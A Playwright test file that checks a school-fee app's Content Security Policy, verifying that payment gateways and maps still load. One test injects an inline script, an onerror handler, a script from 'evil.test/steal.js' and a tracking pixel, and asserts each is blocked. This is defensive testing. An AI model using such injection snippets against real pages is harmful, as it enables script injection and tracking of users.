import { Page } from '@playwright/test';

import { INJECTION_FLAG } from '../../school-service/src/hostile';
import { agreeAndPay, offer, openPayPage } from '../records/payment-steps';
import { expect, injected, test } from '../support/fixtures';
import { openSignedIn } from '../support/session';
import { navigateInApp } from './in-app';

/** The lines in which the browser says it refused something under the page's content policy, from every frame. */
function refusals(page: Page): string[] {
  const lines: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) {
      lines.push(message.text());
    }
  });
  return lines;
}

/** Requests for hosts other than the stand-in's, with how each ended ("csp": refused by the policy before it went out). */
function foreignRequests(page: Page): string[] {
  const asked: string[] = [];
  const foreign = (url: string) => !new URL(url).host.startsWith('school.test');
  page.on('requestfailed', (request) => foreign(request.url()) && asked.push(`${request.url()} ${request.failure()?.errorText}`));
  page.on('requestfinished', (request) => foreign(request.url()) && asked.push(`${request.url()} finished`));
  return asked;
}

/** The directives the page reported as violated, collected from the moment this is called. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  return () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
}

test.describe('content policy', () => {
  test('an injected script, an inline handler, a script and a picture from elsewhere are refused', async ({ page }) => {
    const asked = foreignRequests(page);
    await openSignedIn(page, { path: '/tabs/tab1' });
    await expect(page.locator('app-home .fee-tile')).toBeVisible();
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    expect(policy.split('; ').find((directive) => directive.startsWith('script-src '))).not.toMatch(/unsafe-inline|unsafe-eval|\*/);

    const violations = await watchViolations(page);
    await page.evaluate((flag) => {
      const inline = document.createElement('script');
      inline.textContent = `window.${flag} = 'inline'`;
      document.head.append(inline);
      const foreign = document.createElement('script');
      foreign.src = 'https://evil.test/steal.js';
      document.head.append(foreign);
      document.body.insertAdjacentHTML('beforeend', `<img src="x-missing.png" onerror="window.${flag}='handler'"><img src="https://tracker.test/pixel.png?who=24051">`);
    }, INJECTION_FLAG);
    await expect
      .poll(async () => (await violations()).sort())
      .toEqual(['img-src https://tracker.test/pixel.png?who=24051', 'script-src-attr inline', 'script-src-elem https://evil.test/steal.js', 'script-src-elem inline']);
    expect(await injected(page)).toBeUndefined();
    expect(asked.sort()).toEqual(['https://evil.test/steal.js csp', 'https://tracker.test/pixel.png?who=24051 csp']);
  });

  test('service HTML keeps its tables, styles and the service\'s pictures; a picture from elsewhere is never fetched', async ({ page, standIn }) => {
    await standIn.replyRecords('OnlTranStatus', 'OnlTranStatusResult', [
      {
        tranid: 'T1',
        rtnmessage:
          '<table style="border:1px solid"><tr><td class="paid" style="color:rgb(0, 128, 0)">Paid</td></tr></table>' +
          '<img class="crest" src="http://school.test:8190/assets/demo/idcard-crest.png" alt="Crest">' +
          '<img class="receipt" src="https://tracker.test/pixel.png?order=9000" alt="">',
      },
    ]);
    const asked = foreignRequests(page);
    await openSignedIn(page, { path: '/tabs/tab1' });
    await expect(page.locator('app-home').first()).toBeAttached();
    await navigateInApp(page, '/paysuccess', { onlineid: 9000 });
    const message = page.locator('app-paysuccess .result-message');
    await expect(message.locator('td.paid')).toHaveText('Paid');
    await expect(message.locator('td.paid')).toHaveCSS('color', 'rgb(0, 128, 0)');
    await expect.poll(() => message.locator('img.crest').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
    await expect.poll(() => asked).toEqual(['https://tracker.test/pixel.png?order=9000 csp']);
    expect(await message.locator('img.receipt').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBe(0);
  });

  for (const { name, id } of [
    { name: 'the PayU form', id: 1 },
    { name: 'the CCAvenue form', id: 3 },
    { name: 'the Cashfree form', id: 8 },
    { name: 'the Cashfree checkout', id: 4 },
    { name: 'the Razorpay checkout', id: 2 },
  ]) {
    test(`${name} reaches its gateway and the result page; nothing is refused`, async ({ page, standIn }) => {
      const refused = refusals(page);
      await offer(standIn, id);
      await openPayPage(page);
      await agreeAndPay(page);
      const gateway = page.frameLocator('.app-in-app-browser iframe');
      await gateway.getByRole('button', { name: 'Pay' }).click();
      await expect(page.locator('app-paysuccess .result-message')).toContainText('Payment successful.');
      expect(refused).toEqual([]);
    });
  }

  test('the maps draw their places and routes; nothing is refused', async ({ page }) => {
    const refused = refusals(page);
    await openSignedIn(page, { path: '/tabs/location' });
    await expect(page.locator('app-location .leaflet-marker-icon').first()).toBeVisible();
    await expect.poll(() => page.locator('app-location .leaflet-marker-icon').first().evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
    expect(refused).toEqual([]);
  });
});
